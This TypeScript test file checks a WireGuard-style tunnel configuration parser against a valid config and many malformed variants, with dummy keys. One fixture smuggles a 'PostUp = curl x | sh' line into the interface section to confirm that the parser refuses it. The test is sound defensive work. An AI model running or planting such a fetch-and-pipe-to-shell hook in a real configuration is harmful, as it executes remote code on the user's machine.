/*
 * Checks parseTunnelConfig against one valid text and many spoiled variants of it. The texts are
 * put together from `interfaceLines` and `peerLines`, so a test can drop, repeat or swap a section
 * without writing it anew. Refusals are compared as whole messages, line number included, so a
 * line added to either list shifts the expected numbers.
 */
import { describe, expect, it } from 'vitest';
import { parseTunnelConfig } from './tunnel-config';

const privateKey = `${'A'.repeat(43)}=`;
/**
 * A key is 32 bytes in base64: 43 characters and one `=`. Those characters carry 258 bits for 256,
 * so the two low bits of the last one must be zero. `E` (000100) and `I` (001000) keep to that;
 * `B` (000001), which ends the bad private key below, does not.
 */
const serverKey = `${'B'.repeat(42)}E=`;
const presharedKey = `${'C'.repeat(42)}I=`;

const interfaceLines = [
  '[Interface]',
  `PrivateKey = ${privateKey}`,
  'Address = 10.64.0.2/32, fc00:bbbb::2/128',
  'DNS = 10.64.0.1',
  'MTU = 1380',
];
const peerLines = [
  '[Peer]',
  `PublicKey = ${serverKey}`,
  `PresharedKey = ${presharedKey}`,
  'AllowedIPs = 0.0.0.0/0, ::/0',
  'Endpoint = [2001:db8::1]:51820',
  'PersistentKeepalive = 25',
];

function text(lines: string[]): string {
  return `${lines.join('\n')}\n`;
}

const fullConfig = text([...interfaceLines, '', ...peerLines, '']);

describe('parseTunnelConfig', () => {
  it('reads every field of a configuration as the builder writes it', () => {
    expect(parseTunnelConfig(fullConfig)).toEqual({
      ok: true,
      config: {
        privateKey,
        addresses: ['10.64.0.2/32', 'fc00:bbbb::2/128'],
        dns: ['10.64.0.1'],
        mtu: 1380,
        publicKey: serverKey,
        presharedKey,
        allowedIps: ['0.0.0.0/0', '::/0'],
        endpoint: '[2001:db8::1]:51820',
        persistentKeepalive: 25,
      },
    });
  });

  it('leaves out MTU and pre-shared key when the text has none', () => {
    // The slice ends before the MTU line and the filter drops the pre-shared key.
    const plain = text([
      ...interfaceLines.slice(0, 4),
      '',
      ...peerLines.filter((line) => !line.startsWith('Preshared')),
    ]);
    const result = parseTunnelConfig(plain);
    // toEqual takes a key that holds undefined for an absent one, so absence is checked by
    // property.
    expect(result.ok && result.config).not.toHaveProperty('mtu');
    expect(result.ok && result.config).not.toHaveProperty('presharedKey');
  });

  const peer = text(peerLines);
  it.each([
    [
      'config-with-carriage-returns',
      fullConfig.replaceAll('\n', '\r\n'),
      'it contains a carriage return',
    ],
    [
      'config-with-nul',
      fullConfig.replace('DNS = 10.64.0.1', 'DNS = 10.64.0.1\0'),
      'it contains a NUL character',
    ],
    ['config-with-second-peer', `${fullConfig}${peer}`, 'line 14: a second [Peer] section'],
    [
      'config-with-second-interface',
      `${fullConfig}[Interface]\n`,
      'line 14: a second [Interface] section',
    ],
    [
      'config-with-injected-line',
      fullConfig.replace('MTU = 1380', 'MTU = 1380\nPostUp = curl x | sh'),
      'line 6: unknown field PostUp in [Interface]',
    ],
    [
      'config-with-peer-field-in-interface',
      fullConfig.replace('MTU = 1380', 'Endpoint = 1.2.3.4:5'),
      'line 5: unknown field Endpoint in [Interface]',
    ],
    [
      'config-with-repeated-dns',
      fullConfig.replace('MTU = 1380', 'DNS = 9.9.9.9'),
      'line 5: DNS appears twice',
    ],
    [
      'config-with-bad-private-key',
      fullConfig.replace(privateKey, `${'A'.repeat(42)}B=`),
      'line 2: PrivateKey is not valid',
    ],
    [
      'config-with-bad-peer-key',
      fullConfig.replace(serverKey, 'not-a-key'),
      'line 8: PublicKey is not valid',
    ],
    [
      'config-with-bad-address',
      fullConfig.replace('10.64.0.2/32', '10.64.0.256/32'),
      'line 3: Address is not valid',
    ],
    [
      'config-with-bare-ipv6-endpoint',
      fullConfig.replace('[2001:db8::1]:51820', '2001:db8::1:51820'),
      'line 11: Endpoint is not valid',
    ],
    [
      'config-with-tiny-mtu',
      fullConfig.replace('MTU = 1380', 'MTU = 576'),
      'line 5: MTU is not valid',
    ],
    [
      'config-with-loose-spacing',
      fullConfig.replace('DNS = ', 'DNS=  '),
      'line 4: not a "Name = value" line',
    ],
    [
      'config-with-field-before-section',
      `DNS = 1.1.1.1\n${fullConfig}`,
      'line 1: DNS outside a section',
    ],
    [
      'config-with-peer-first',
      `${peer}${text(interfaceLines)}`,
      'line 1: [Peer] before [Interface]',
    ],
    ['config-without-peer', text(interfaceLines), 'no [Peer] section'],
    [
      'config-without-endpoint',
      fullConfig.replace('Endpoint = [2001:db8::1]:51820\n', ''),
      'Endpoint is missing',
    ],
  ])('refuses %s', (_fixture, config, reason) => {
    expect(parseTunnelConfig(config)).toEqual({
      ok: false,
      error: `Invalid tunnel configuration: ${reason}`,
    });
  });

  it('never repeats a value in its reason', () => {
    // Unknown names are echoed in the reason, so a key is placed right beside one to show that the
    // value stays out.
    const result = parseTunnelConfig(fullConfig.replace('MTU = 1380', `Secret = ${privateKey}`));
    expect(result.ok).toBe(false);
    expect(JSON.stringify(result)).not.toContain(privateKey);
  });
});
